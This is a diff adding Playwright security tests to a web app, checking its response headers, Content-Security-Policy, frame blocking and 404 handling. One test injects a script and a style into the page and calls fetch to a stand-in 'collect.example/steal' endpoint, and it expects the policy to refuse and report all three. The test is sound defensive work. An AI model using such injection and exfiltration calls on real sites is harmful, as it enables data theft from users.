@@ -1,6 +1,7 @@
 import type { ConsoleMessage, Response } from '@playwright/test';
 import { isForwarded } from '../scripts/build/static-server';
-import { back, button, DRIVER, openRun, shown, signInDriver, signOut, statusChip, topBarTitle } from './support/app';
+import { policyOfBuild, securityHeaders } from '../scripts/build/webHeaders';
+import { back, button, CLIENT, DRIVER, openLogin, openRun, shown, signInClient, signInDriver, signOut, statusChip, topBarTitle } from './support/app';
 import { expect, test } from './support/fixtures';
 import { bigPhoto } from './support/media';
 
@@ -136,4 +137,61 @@ test('no token reaches the console across a driver day, and only the push lines 
     logged.filter((l) => !PUSH_LINES.some((p) => p.test(l.text)) && !WEB_ANIMATION_NOTICE.test(l.text)),
     'console output other than the push lines',
   ).toEqual([]);
+});
+
+test('every answer of the server carries the security headers, the page its policy', async ({ request }) => {
+  const expected = securityHeaders(await policyOfBuild(process.env.LAVENDO_E2E_WEB_DIR!));
+  const page = await request.get('/');
+  const bundle = /src="(\/_expo\/static\/js\/web\/[^"]+\.js)"/.exec(await page.text())![1];
+  for (const path of ['/', '/courses/liv-001', bundle, '/manifest.webmanifest', '/missing.js']) {
+    const answer = await request.get(path);
+    for (const [name, value] of Object.entries(expected)) expect(answer.headers()[name.toLowerCase()], `${name} of ${path}`).toBe(value);
+  }
+  const csp = expected['Content-Security-Policy'];
+  expect(csp).toMatch(/^default-src 'none'; script-src 'self' 'wasm-unsafe-eval'; style-src 'self'( 'sha256-[\w+/=]+')+; /);
+  expect(csp).toContain("connect-src 'self' blob: data:;");
+  expect(csp).toContain("frame-ancestors 'none'");
+});
+
+test('the page runs under its policy: an injected script, style or connection is refused and reported', async ({ page, policyViolations }) => {
+  await openLogin(page);
+  await page.evaluate(() => {
+    const script = document.createElement('script');
+    script.textContent = 'window.__injected = true';
+    document.head.append(script);
+    const style = document.createElement('style');
+    style.textContent = 'body { display: none }';
+    document.head.append(style);
+    void fetch('https://collect.example/steal').catch(() => null);
+  });
+  await expect.poll(() => policyViolations.filter((v) => !v.startsWith('console:')).map((v) => v.split(' ')[0]).sort()).toEqual([
+    'connect-src',
+    'script-src-elem',
+    'style-src-elem',
+  ]);
+  expect(await page.evaluate(() => (window as unknown as { __injected?: boolean }).__injected)).toBeUndefined();
+  await expect(page.getByLabel('Numéro de téléphone')).toBeVisible();
+  // Seen and checked: the fixture would fail the test on them.
+  policyViolations.length = 0;
+});
+
+test('another site cannot frame the app', async ({ page, baseURL }) => {
+  await page.goto('about:blank');
+  await page.setContent(`<iframe src="${baseURL}" width="400" height="600"></iframe>`);
+  // The browser refuses to draw it: the frame holds its error page, not the app.
+  await expect.poll(() => page.frames()[1]?.url()).toMatch(/^chrome-error:/);
+  await expect(page.frameLocator('iframe').getByLabel('Numéro de téléphone')).toHaveCount(0);
+});
+
+test('an address that is no file is a screen, ids with dots included; a missing file gets the French page', async ({ page }) => {
+  await signInClient(page, CLIENT);
+  await page.goto('/commandes/CMD-2026.0101');
+  await expect(topBarTitle(page, 'Commande')).toBeVisible();
+  await expect(shown(page, 'Commande indisponible.')).toBeVisible();
+  const missing = await page.goto('/_expo/static/js/web/missing.js');
+  expect(missing?.status()).toBe(404);
+  await expect(page.getByRole('heading', { name: 'Fichier introuvable' })).toBeVisible();
+  await expect(page.locator('html')).toHaveAttribute('lang', 'fr');
+  await page.getByRole('link', { name: 'Ouvrir Lavendo' }).click();
+  await expect(topBarTitle(page, CLIENT.shop)).toBeVisible();
 });
